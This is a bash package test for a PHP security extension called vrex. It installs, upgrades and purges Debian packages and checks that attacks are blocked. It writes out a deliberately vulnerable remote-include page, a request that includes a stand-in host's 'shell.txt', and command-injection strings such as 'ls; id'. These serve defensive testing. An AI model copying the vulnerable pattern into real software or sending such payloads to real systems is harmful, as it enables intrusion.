#!/usr/bin/env bash
# Builds the Debian packages twice, as revision 1 and revision 2 of the same
# version, installs revision 1 with apt, runs vrex-dict and the PHP extension
# from it (CLI and php-fpm behind nginx), adds local rules and changes a
# conffile, upgrades to revision 2 (local rules compiled in, the conffile
# kept, php-fpm serving and blocking), and purges them again. Needs root;
# skipped when one of the packages is installed already (it is not ours to
# remove).
set -euo pipefail
cd "$(dirname "$0")/.."
pkgs=(libvrex1 libvrex-dev vrex-tools php-vrex)
if [ "$(id -u)" != 0 ]; then
  echo "package test skipped: installing packages needs root"
  exit 0
fi
for p in "${pkgs[@]}"; do
  if dpkg-query -W -f='${Status}' "$p" 2>/dev/null | grep -q "install ok installed"; then
    echo "package test skipped: $p is installed already"
    exit 0
  fi
done

build=build-deb
# Revision 1 is set aside; revision 2 differs in its version only, which is
# what an upgrade of the packages exercises (maintainer scripts, conffiles).
VREX_DEB_RELEASE=1 bash packaging/build-debs.sh "$build"
rm -rf "$build/debs-old"
mv "$build/debs" "$build/debs-old"
VREX_DEB_RELEASE=2 bash packaging/build-debs.sh "$build"
old_debs=("$build"/debs-old/*.deb)
debs=("$build"/debs/*.deb)
for set in old_debs debs; do
  declare -n list=$set
  [ ${#list[@]} -eq ${#pkgs[@]} ] || { echo "expected ${#pkgs[@]} packages, got: ${list[*]}"; exit 1; }
done

data=/usr/share/vrex-php-opts
cleanup() {
  rm -f /etc/vrex/rules.d/local.yaml
  rm -rf "$data/.rules" "$data/.rulesdump" "$data/.rules.v2" "$data/rules_whitelist" "$data/sigs" \
         "$data/phpkestrel.compiled.rules" 2>/dev/null || true
  DEBIAN_FRONTEND=noninteractive apt-get purge -y "${pkgs[@]}" >/dev/null 2>&1 || true
}
trap cleanup EXIT

fail() { echo "package test: $*"; exit 1; }
# Every package installed, at revision $1.
installed_at() {
  for p in "${pkgs[@]}"; do
    dpkg-query -W -f='${Package} ${Version} ${Status}\n' "$p"
    [ "$(dpkg-query -W -f='${Version} ${Status}' "$p")" = "$version-$1 install ok installed" ] ||
      fail "$p is not installed at revision $1"
  done
}

export DEBIAN_FRONTEND=noninteractive
version=$(dpkg-deb -f "${old_debs[0]}" Version)
version=${version%-*}
apt-get install -y --no-install-recommends "${old_debs[@]/#/./}" >"$build/apt-install.log" 2>&1 ||
  { cat "$build/apt-install.log"; exit 1; }
installed_at 1
[ -e /usr/lib/x86_64-linux-gnu/libvrex.so.1 ] || fail "libvrex.so.1 missing"
[ -e "$data/.vrex-lock" ] || fail "the lock file is missing"
for tool in vrex-dict vrex-check vrex-rulec vrex-tune; do
  if [ -e "build-deb/bin/$tool" ]; then
    command -v "$tool" >/dev/null || fail "$tool is not installed"
    [ -e "/usr/share/man/man1/$tool.1.gz" ] || fail "the man page of $tool is missing"
  fi
done

grep -qx vrex <<<"$(php -m)" || fail "php does not load the extension"

# The package brings the compiled default rule pack: PHP starts without an
# error and is protected at once, on the command line and under php-fpm
# behind nginx (scripts/fpm/fpm.sh with the package's own configuration).
err=$(php -r 'exit(vrex_status()["loaded"] ? 0 : 3);' 2>&1) || fail "the shipped database is not loaded: $err"
[ -z "$err" ] || fail "PHP starts with: $err"
attack='<?php try { include $_GET["f"]; echo "ran\n"; } catch (Error $e) { echo $e->getMessage(), "\n"; } echo vrex_status()["signature"], "\n";'
local_page='<?php try { system("true vrex-local-marker"); echo "ran\n"; } catch (Error $e) { echo $e->getMessage(), "\n"; }'
web=$(mktemp -d)
mkdir -p "$web/doc"
printf '%s\n' "$attack" >"$web/doc/a.php"
printf '%s\n' "$local_page" >"$web/doc/local.php"
echo '<?php echo "page ", PHP_SAPI, "\n";' >"$web/doc/index.php"
# php-fpm behind nginx serves a page and blocks a remote include; with "local"
# the local rule below blocks too.
fpm_serves_and_blocks() (
  # shellcheck source=../scripts/fpm/fpm.sh
  source scripts/fpm/fpm.sh
  export RUN_DIR=$web/run DOCROOT=$web/doc EXT=system LISTEN=unix:$web/http.sock WORKERS=2
  rm -rf "$RUN_DIR"
  trap vrex_fpm_stop EXIT
  vrex_fpm_start
  page=$(vrex_fpm_get /index.php)
  [ "$page" = "page fpm-fcgi" ] || fail "php-fpm served: $page"
  out=$(vrex_fpm_get '/a.php?f=http://198.51.100.7/shell.txt')
  echo "php-fpm: $out" | head -n 1
  [[ "$out" == "vrex: include blocked by rule 1001"* ]] || fail "php-fpm did not block the remote include: $out"
  if [ "${1:-}" = local ]; then
    out=$(vrex_fpm_get /local.php)
    echo "php-fpm: $out"
    [[ "$out" == "vrex: system() blocked by rule 90001"* ]] || fail "php-fpm did not apply the local rule: $out"
  fi
  ! grep -q 'failed' "$RUN_DIR/php-error.log" || fail "php-fpm logged: $(grep failed "$RUN_DIR/php-error.log")"
)
fpm_serves_and_blocks || exit 1

# Local rules (/etc/vrex/rules.d) compiled with the shipped pack by
# vrex-local-rules, and again by the package's own scripts on the upgrade to
# revision 2; a conffile changed by the operator is kept.
local_rule='version: 1
rules:
  - id: 90001
    name: Local rule of this site
    group: shell-exec
    type: 1
    functions: [system]
    match:
      param0: {regex: "vrex-local-marker"}'
local_probe='try { system("true vrex-local-marker"); echo "ran"; } catch (Error $e) { echo $e->getMessage(); }'
[ -e /etc/vrex/rules.d/README ] || fail "/etc/vrex/rules.d/README is missing"
printf '%s\n' "$local_rule" >/etc/vrex/rules.d/local.yaml
vrex-local-rules || fail "vrex-local-rules failed"
out=$(php -r "$local_probe" 2>/dev/null)
[[ "$out" == "vrex: system() blocked by rule 90001"* ]] || fail "the local rule did not block: $out"
ini=/etc/php/8.2/mods-available/vrex.ini
printf '; changed by the operator\nvrex.log_arg_length = 77\n' >>"$ini"
[ "$(php -r 'echo ini_get("vrex.log_arg_length");')" = 77 ] || fail "the changed $ini is not read"

# The upgrade compiles the local rules again (into a new file by rename).
compiled_before=$(stat -c %i "$data/.rules")
apt-get install -y --no-install-recommends "${debs[@]/#/./}" >"$build/apt-upgrade.log" 2>&1 ||
  { cat "$build/apt-upgrade.log"; fail "upgrading to revision 2 failed"; }
installed_at 2
grep -qF "Unpacking php-vrex ($version-2) over ($version-1)" "$build/apt-upgrade.log" ||
  fail "apt did not upgrade php-vrex: $(cat "$build/apt-upgrade.log")"
[ "$(stat -c %i "$data/.rules")" != "$compiled_before" ] ||
  fail "the upgrade did not compile the local rules again"
out=$(php -r "$local_probe" 2>/dev/null)
echo "local rule after the upgrade: $out"
[[ "$out" == "vrex: system() blocked by rule 90001"* ]] || fail "the local rule did not survive the upgrade: $out"
grep -qx '; changed by the operator' "$ini" || fail "the upgrade replaced the changed $ini"
[ "$(php -r 'echo ini_get("vrex.log_arg_length");')" = 77 ] || fail "the changed $ini is not read after the upgrade"
[ ! -e "$ini.dpkg-dist" ] && [ ! -e "$ini.dpkg-old" ] || fail "the upgrade left $ini.dpkg-*"
fpm_serves_and_blocks local || exit 1
rm -f /etc/vrex/rules.d/local.yaml
vrex-local-rules -q
out=$(php -r "$local_probe" 2>/dev/null)
[ "$out" = "ran" ] || fail "without local rules the shipped database should let the probe run: $out"
rm -rf "$web"

# With the PHPT database in the data root in place of the shipped one.
rm -rf "$data/sigs" "$data/.rules" "$data/.rulesdump" "$data/.rules.v2"
root=$(mktemp -d)
bash php/tests/make-data-root.sh "$build" "$root/db" "$root/tests" >/dev/null
(cd "$root/db" && find . -maxdepth 3 \( -name alt -prune \) -o -type f ! -name .vrex-lock -print |
   while read -r f; do mkdir -p "$data/$(dirname "$f")"; cp "$f" "$data/$f"; done)
rm -rf "$root"
vrex-dict -f | sed -n 1,3p
grep -q 'system' <<<"$(vrex-dict -f)" || fail "vrex-dict -f does not list system"
out=$(php -r 'try { system("echo a; echo b"); } catch (Error $e) { echo $e->getMessage(); }' 2>/dev/null)
echo "php: $out"
[[ "$out" == "vrex: system() blocked by rule 1003"* ]] || fail "the installed extension did not block"
out=$(php -r 'system("echo benign");' 2>/dev/null)
[ "$out" = "benign" ] || fail "a benign call did not run: $out"

# The installed compiler and checker on the example rules.
if command -v vrex-rulec >/dev/null && command -v vrex-check >/dev/null && [ -f examples/rules.yaml ]; then
  ex=$(mktemp -d)
  vrex-rulec -q -o "$ex/root" examples/*.yaml || fail "vrex-rulec failed on the examples"
  set +e
  out=$(vrex-check --root "$ex/root" system 'ls; id')
  rc=$?
  set -e
  rm -rf "$ex"
  echo "vrex-check: $out"
  [ "$rc" -eq 1 ] || fail "vrex-check did not report a match (exit $rc)"
fi

cleanup
trap - EXIT
for f in /usr/lib/x86_64-linux-gnu/libvrex.so.1 /usr/lib/php/20220829/vrex.so /usr/bin/vrex-dict \
         /usr/sbin/vrex-local-rules /etc/vrex/rules.d/README /usr/share/vrex/rules/default.yaml \
         /usr/bin/vrex-check /usr/bin/vrex-rulec /usr/share/man/man1/vrex-dict.1.gz \
         /etc/php/8.2/cli/conf.d/30-vrex.ini /etc/php/8.2/mods-available/vrex.ini /usr/include/vrex.h; do
  [ ! -e "$f" ] || fail "$f is left after purge"
done
! grep -qx vrex <<<"$(php -m)" || fail "php still loads the extension after purge"
[ ! -e /etc/php/8.2/mods-available/vrex.ini ] || fail "the changed conffile is left after purge"
echo "package test: install, vrex-dict, the PHP extension, the upgrade and purge all work"
